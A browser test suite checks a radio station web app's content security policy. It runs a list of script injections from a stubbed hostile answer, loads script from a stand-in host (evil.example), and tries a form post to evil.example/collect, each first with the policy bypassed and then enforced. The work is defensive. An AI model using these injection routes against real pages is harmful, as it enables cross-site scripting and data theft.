// The web build's content security policy in the browser: every screen runs under it untouched, and
// script carried by a hostile answer cannot run however a careless page would put it in.
import assert from 'node:assert/strict';
import { afterEach, test } from 'node:test';

import { newsTitle } from '../demo/catalogue.mjs';
import { inlineScriptHashes } from '../scripts/content_security_policy.mjs';
import {
  assertNoPageErrors,
  browser,
  closePage,
  eventually,
  newPage,
  station,
  withStationAndBrowser,
} from './harness.mjs';
import { back, menuButton, playButton, stopButton, tab } from './locators.mjs';
import { isRefusedScriptAddress, policyViolations, watchPolicy } from './policy_watch.mjs';

// Drives the built app in a real browser and reads what its policy refused. watchedApp opens each
// page with the watch already running, and the tests then expect either an empty list of
// violations or exactly the ones they provoked. One test compares the two places the policy is
// stated, one walks the screens, and one runs INJECTIONS through inject, first with the policy
// bypassed and then enforced. The last tries what is not script. Faults set on the station outlast
// a page, hence the reset after each test.
withStationAndBrowser();

afterEach(() => station.reset());

/**
 * Given to the browser context together with the geolocation permission, so the page gets a
 * position without a prompt.
 */
const IRBID = { latitude: 32.55, longitude: 35.85 };

/** The app under watch for violations; the video service, out of reach here, is a blank page. */
async function watchedApp(contextOptions = {}) {
  // Opened with no address: the watch and the route must be in place before the goto below, or
  // violations during the first load would go unseen. The navigation's response is handed back
  // too, since the first test compares its headers with the page.
  const page = await newPage(browser, null, contextOptions);
  await watchPolicy(page);
  await page
    .context()
    .route('https://player.vimeo.com/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<html><body></body></html>' }),
    );
  const response = await page.goto(station.url);
  return { page, response };
}

/** Waits until the audio element at `index` (negative counts from the end) plays an address matching `pattern`. */
const playing = (page, index, pattern) =>
  page.waitForFunction(
    ([i, source]) => {
      // An index past the last element gives undefined, which counts as not playing yet, so the
      // wait goes on. `paused` turns false as soon as play is asked for; only a moving currentTime
      // shows that sound was loaded. The pattern arrives as its source text, so any flags on it
      // would be lost.
      const a = [...document.querySelectorAll('audio')].at(i);
      return !!a && new RegExp(source).test(a.src) && !a.paused && a.currentTime > 0.2;
    },
    [index, pattern.source],
    { timeout: 15_000 },
  );

test("the page's policy and the station's header say the same, the header adding what only it can", async () => {
  const { page, response } = await watchedApp();
  const meta = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  const headers = response.headers();
  // The header names the app's one worker by its address, which only it can know.
  assert.equal(
    headers['content-security-policy'],
    `${meta.replace("worker-src 'self'", `worker-src ${station.url}/sw.js`)}; frame-ancestors 'none'`,
  );
  // Scripts from the app's origin, and the one inline script the page has (its configuration request).
  const hashes = inlineScriptHashes(await response.text());
  assert.equal(hashes.length, 1);
  assert.ok(meta.split('; ').includes(`script-src 'self' ${hashes[0]}`), meta);
  assert.equal(headers['x-content-type-options'], 'nosniff');
  assert.equal(headers['referrer-policy'], 'strict-origin-when-cross-origin');

  // Another origin (the same station by another name) cannot frame the app.
  const other = station.url.replace('127.0.0.1', 'localhost');
  await page.goto(`${other}/news/1`);
  const refused = page.waitForEvent(
    'console',
    (m) => m.type() === 'error' && /frame-ancestors 'none'/.test(m.text()),
  );
  await page.evaluate((app) => {
    const frame = document.createElement('iframe');
    frame.src = app;
    document.body.append(frame);
  }, `${station.url}/`);
  await refused;
  assert.equal(
    page.frames().some((f) => f.url() === `${station.url}/`),
    false,
  );
  await closePage(page);
});

test('every screen, its pictures, sounds, fonts and the video frame, runs under the policy without a violation', async () => {
  const { page } = await watchedApp({ geolocation: IRBID, permissions: ['geolocation'] });
  const text = (t) => page.getByText(t, { exact: true });

  await page.getByText(/^رياح \d+ كم\/س$/).waitFor();
  await text('الآن على الهواء').waitFor();
  await page.waitForFunction(() =>
    [...document.images].some((img) => img.src.includes('/qirva-shows/ads/') && img.complete),
  );
  // A font declared in the styles is fetched only once some text needs it, so the loaded status is
  // waited for. Some browsers keep the quotes in the family name, hence their removal.
  await page.waitForFunction(() =>
    [...document.fonts].some(
      (f) => f.family.replace(/"/g, '') === 'Cairo' && f.status === 'loaded',
    ),
  );
  await menuButton(page).click();
  await page.getByTestId('drawer').getByText('الرئيسية', { exact: true }).click();
  await page.getByTestId('drawer').waitFor({ state: 'detached' });

  await text('الآن على الهواء').click();
  // The live sound may play from the stream's own address or from a blob: address, and either is
  // accepted. Live and episode are looked for in the first audio element, the song further down in
  // the last.
  await playing(page, 0, /\/live\/stream\.mp3|^blob:/);
  await text('على الطريق').click();
  await text('على الطريق: أغاني المساء').click();
  await playing(page, 0, /\/ep3\.mp3$/);
  await back(page);
  // The wheel scrolls whatever lies under the pointer, so the pointer is first put over the page's
  // content.
  await page.mouse.move(200, 500);
  await page.mouse.wheel(0, 1200);
  await text('بحر الحنين').click();
  await playing(page, -1, /song03\.mp3$/);
  await back(page);

  await tab(page, 'استماع').click();
  await playButton(page).click();
  await stopButton(page).click();
  await tab(page, 'الأخبار').click();
  await text(newsTitle(1)).first().waitFor();
  await page.waitForFunction(() =>
    [...document.images].some((img) => img.src.includes('/qirva-shows/news/') && img.complete),
  );
  await tab(page, 'مشاهدة').click();
  await page.waitForFunction(() =>
    document.querySelector('iframe')?.src.startsWith('https://player.vimeo.com/'),
  );
  await page.waitForFunction(() => window.frames.length === 1);
  await tab(page, 'اتصل بنا').click();
  await text('تواصل معنا:').waitFor();

  // Read before the reload further down: window.__policyViolations belongs to the window, which a
  // reload replaces.
  assert.deepEqual(await policyViolations(page), []);
  assertNoPageErrors(page);

  // The error page, and retry into the main screen.
  await station.fail('config', 'status', { status: 500 });
  await page.reload();
  await page.getByRole('button', { name: 'إعادة المحاولة' }).waitFor();
  await station.reset();
  await page.getByRole('button', { name: 'إعادة المحاولة' }).click();
  await text('الآن على الهواء').waitFor();

  assert.deepEqual(await policyViolations(page), []);
  assertNoPageErrors(page, { ignore: ['status of 500'] });
  await closePage(page);
});

/** Every way a careless page could put a hostile answer's text in; `values` come from the answer. */
const INJECTIONS = [
  {
    name: 'a title rendered as HTML',
    directive: 'script-src-elem',
    // Scripts in a fragment made this way run when it is inserted, whereas those set through
    // innerHTML do not.
    inject: ({ title }) =>
      document.body.append(document.createRange().createContextualFragment(title)),
  },
  {
    name: 'a presenter line rendered as HTML',
    directive: 'script-src-attr',
    // Script elements inserted this way stay inert, but event handler attributes still work, so
    // the refusal comes under script-src-attr.
    inject: ({ anchor }) => document.body.insertAdjacentHTML('beforeend', anchor),
  },
  {
    name: 'a picture address followed as a link',
    directive: 'script-src-elem',
    inject: ({ image }) => {
      const link = Object.assign(document.createElement('a'), { href: image });
      document.body.append(link);
      link.click();
    },
  },
  {
    name: 'a picture address evaluated as code',
    directive: 'script-src',
    // The prefix is cut off to leave the bare code. Under the policy the Function constructor
    // itself throws an EvalError, before any of that code runs.
    inject: ({ image }) => new Function(image.slice('javascript:'.length))(),
  },
  {
    name: 'a script from another host',
    directive: 'script-src-elem',
    inject: () =>
      document.head.append(
        Object.assign(document.createElement('script'), { src: 'https://evil.example/x.js' }),
      ),
  },
];

/** Runs each injection in the app's page: the dialogs each one called, and what the policy refused. */
async function inject(page) {
  const values = await page.evaluate(
    async () => (await (await fetch('/qirva-shows/app-config.php?v=2')).json()).programs[0],
  );
  const results = [];
  for (const { name, inject: how } of INJECTIONS) {
    const from = await page.evaluate(() => [window.__ran.length, window.__policyViolations.length]);
    // From a task of the page's own: code that DevTools evaluates directly may use eval whatever the policy.
    await page
      .evaluate(
        `new Promise((resolve, reject) => setTimeout(() => {
          try { resolve((${how})(${JSON.stringify(values)})); } catch (e) { reject(e); }
        }))`,
      )
      .catch((e) => {
        if (!/EvalError/.test(e.message)) throw e;
      });
    // Refused by both the header and the meta policy, unless it ran: then the assertion names it.
    // The app itself asks for the answer's script addresses as pictures meanwhile, on a busy machine
    // while this runs; those refusals are not this one's and do not count.
    const since = async () => {
      const seen = await page.evaluate(
        ([ran, refused]) => ({
          ran: window.__ran.slice(ran),
          refused: window.__policyViolations.slice(refused),
        }),
        from,
      );
      return { ran: seen.ran, refused: seen.refused.filter((v) => !isRefusedScriptAddress(v)) };
    };
    const seen = await eventually(since, (s) => s.ran.length > 0 || s.refused.length >= 2);
    results.push({ name, ...seen });
  }
  return results;
}

test('script that a hostile answer carries cannot run, whichever way it is put in; without the policy each would', async () => {
  await station.fail('config', 'hostile', { variant: 'markup' });
  // The bypassed round comes first and proves that each injection works. Without it, an injection
  // that did nothing at all could pass for one that was stopped.
  for (const bypassCSP of [true, false]) {
    const { page } = await watchedApp({ bypassCSP });
    await page
      .context()
      .route('https://evil.example/**', (route) =>
        route.fulfill({ contentType: 'text/javascript', body: 'alert("evil")' }),
      );
    // Replaces the dialog with a record of its messages. It has to be there before inject runs,
    // which reads the length of __ran at once.
    await page.evaluate(() => {
      window.__ran = [];
      window.alert = (message) => window.__ran.push(String(message));
    });
    await tab(page, 'الأخبار').waitFor();
    for (const { name, ran, refused } of await inject(page)) {
      const { directive } = INJECTIONS.find((i) => i.name === name);
      if (bypassCSP) {
        assert.equal(ran.length, 1, `${name} runs where nothing stops it`);
      } else {
        assert.deepEqual(ran, [], `${name} ran`);
        // Refused twice, once by the page's policy and once by the header's.
        assert.deepEqual(
          refused.map((v) => `${v.directive} ${v.from}`).sort(),
          [`${directive} header`, `${directive} meta`],
          name,
        );
      }
    }
    await closePage(page);
  }
});

test('no base address, form target, plugin, foreign frame or worker gets past the policy', async () => {
  const { page } = await watchedApp();
  await tab(page, 'الأخبار').waitFor();
  // The policies that refuse each: both, but for a worker of the app's own origin, which only the
  // header refuses (it names the app's one worker by its address).
  const both = ['header', 'meta'];
  const refusedBy = {
    'base-uri': both,
    'form-action': both,
    'object-src': both,
    'frame-src': both,
    'worker-src': ['header'],
  };
  const refused = await page.evaluate(async (refusing) => {
    const attempts = {
      'base-uri': () =>
        document.head.append(
          Object.assign(document.createElement('base'), { href: 'https://evil.example/' }),
        ),
      'form-action': () => {
        const form = Object.assign(document.createElement('form'), {
          action: 'https://evil.example/collect',
          target: '_blank',
        });
        document.body.append(form);
        form.submit();
      },
      'object-src': () =>
        document.body.append(
          Object.assign(document.createElement('object'), { data: '/favicon.ico' }),
        ),
      'frame-src': () =>
        document.body.append(
          Object.assign(document.createElement('iframe'), { src: 'https://evil.example/' }),
        ),
      'worker-src': () => new Worker('/favicon.ico'),
    };
    const seen = {};
    for (const [directive, attempt] of Object.entries(attempts)) {
      const from = window.__policyViolations.length;
      const reports = refusing[directive].length;
      attempt();
      // Each policy's report comes in a task of its own, later on a busy machine: the next attempt
      // waits for all of this one's, so that none of them is counted as the next one's.
      for (
        let waited = 0;
        window.__policyViolations.length < from + reports && waited < 5_000;
        waited += 20
      ) {
        await new Promise((resolve) => setTimeout(resolve, 20));
      }
      seen[directive] = window.__policyViolations
        .slice(from)
        .map((v) => `${v.directive} ${v.from}`)
        .sort();
    }
    return { seen, base: document.baseURI };
  }, refusedBy);
  for (const [directive, policies] of Object.entries(refusedBy)) {
    assert.deepEqual(
      refused.seen[directive],
      policies.map((policy) => `${directive} ${policy}`),
      directive,
    );
  }
  assert.equal(refused.base, `${station.url}/`);
  await closePage(page);
});
